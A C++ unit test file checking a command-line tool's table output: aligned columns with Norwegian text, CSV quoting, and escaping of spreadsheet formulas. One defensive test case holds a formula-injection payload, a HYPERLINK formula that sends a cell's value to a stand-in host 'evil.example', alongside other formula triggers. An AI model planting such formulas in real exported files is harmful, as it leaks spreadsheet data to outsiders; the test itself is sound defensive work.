#include "cli/TableOutput.h"

#include <gtest/gtest.h>

#include <sstream>

#include "runtime/Regional.h"

namespace velmoric::cli {
namespace {

host::TextTable Table(const std::string& text) {
  host::TextTable table;
  table.TableText(text);
  return table;
}

const std::string kProjects =
    "Prosject Nr\x06Project Name\x06Lønn ansatte\x07"
    "1001\x06Nytt kontorbygg Tromsø\x06"
    "250000,5\x07"
    "1002\x06Rør\x06";

TEST(TableOutput, AlignedTableCountsNorwegianLettersAsOneAndRightAlignsNumbers) {
  runtime::SetRegional(runtime::Norwegian());
  EXPECT_EQ(FormatAligned(Table(kProjects), true),
            "Prosject Nr  Project Name            Lønn ansatte\n"
            "-----------  ----------------------  ------------\n"
            "       1001  Nytt kontorbygg Tromsø      250000,5\n"
            "       1002  Rør\n");
}

TEST(TableOutput, WithoutHeaderRowsOfDifferentLengthsAndEmptyTable) {
  EXPECT_EQ(FormatAligned(Table("a\x06"
                                "bb\x07"
                                "ccc"),
                          false),
            "a    bb\nccc\n");
  EXPECT_EQ(FormatAligned(Table(""), true), "");
  EXPECT_EQ(FormatCsv(Table("")), "");
}

TEST(TableOutput, CsvQuotesOnlyCellsThatNeedIt) {
  EXPECT_EQ(FormatCsv(Table(kProjects)),
            "Prosject Nr,Project Name,Lønn ansatte\r\n"
            "1001,Nytt kontorbygg Tromsø,\"250000,5\"\r\n"
            "1002,Rør,\r\n");
  EXPECT_EQ(FormatCsv(Table("say \"hi\"\x06line\nbreak")), "\"say \"\"hi\"\"\",\"line\nbreak\"\r\n");
}

// The rows added one at a time come out as FormatAligned writes the whole table, widths taken from every
// row, the last one too; cells may hold any byte, the text table's separators as well.
TEST(TableOutput, AlignedRowsWrittenOneAtATimeGiveTheWholeTablesText) {
  runtime::SetRegional(runtime::Norwegian());
  std::ostringstream streamed;
  {
    AlignedTableWriter writer(true);
    writer.Add({"Prosject Nr", "Project Name", "Lønn ansatte"});
    writer.Add({"1001", "Nytt kontorbygg Tromsø", "250000,5"});
    writer.Add({"1002", "Rør"});
    writer.Write(streamed);
  }
  EXPECT_EQ(streamed.str(), FormatAligned(Table(kProjects), true));

  std::ostringstream odd;
  AlignedTableWriter writer(false);
  writer.Add({"a", std::string("b\x06\0c", 4)});
  writer.Add({"", "", "the widest cell comes last"});
  writer.Write(odd);
  EXPECT_EQ(odd.str(), std::string("a  b\x06", 5) + std::string(1, '\0') + "c\n" + std::string(9, ' ') +
                           "the widest cell comes last\n");

  std::ostringstream none;
  AlignedTableWriter empty(true);
  empty.Write(none);
  EXPECT_EQ(none.str(), "");
}

TEST(TableOutput, CsvLineIsOneRowOfTheCsvText) {
  EXPECT_EQ(CsvLine({"1001", "250000,5", "say \"hi\""}), "1001,\"250000,5\",\"say \"\"hi\"\"\"\r\n");
  EXPECT_EQ(CsvLine({}), "\r\n");
  // A cell ends at a NUL, as the workbook's cells do.
  EXPECT_EQ(CsvLine({std::string("Adm\0xxx", 7), "b"}), "Adm,b\r\n");
}

// For a spreadsheet, a text that would run as a formula gets an apostrophe in front; a number never does,
// a negative one neither. For a program the text stays as it is.
TEST(TableOutput, CsvForASpreadsheetKeepsTextsFromRunningAsFormulas) {
  const struct {
    std::string text, shown;
  } cases[] = {
      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
       "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
      {"=1+1", "'=1+1"},
      {"+47 22 00 00 00", "'+47 22 00 00 00"},
      {"-Adm", "'-Adm"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tcmd", "'\tcmd"},
      {"\rcmd", "'\rcmd"},
      {"Nord = Sør", "Nord = Sør"},
      {"'quoted", "'quoted"},
      {"", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(SpreadsheetText(c.text), c.shown) << c.text;

  runtime::SetRegional(runtime::Norwegian());
  const host::TextTable table = Table("Nr\x06Navn\x06Sum\x07-7\x06=1+1\x06-250 000,5\x07+3\x06-\x06-1,5E-3");
  EXPECT_EQ(FormatCsv(table, ';', CsvReader::Spreadsheet),
            "Nr;Navn;Sum\r\n-7;'=1+1;-250 000,5\r\n+3;'-;-1,5E-3\r\n");
  EXPECT_EQ(FormatCsv(table, ';'), "Nr;Navn;Sum\r\n-7;=1+1;-250 000,5\r\n+3;-;-1,5E-3\r\n");
}

}  // namespace
}  // namespace velmoric::cli
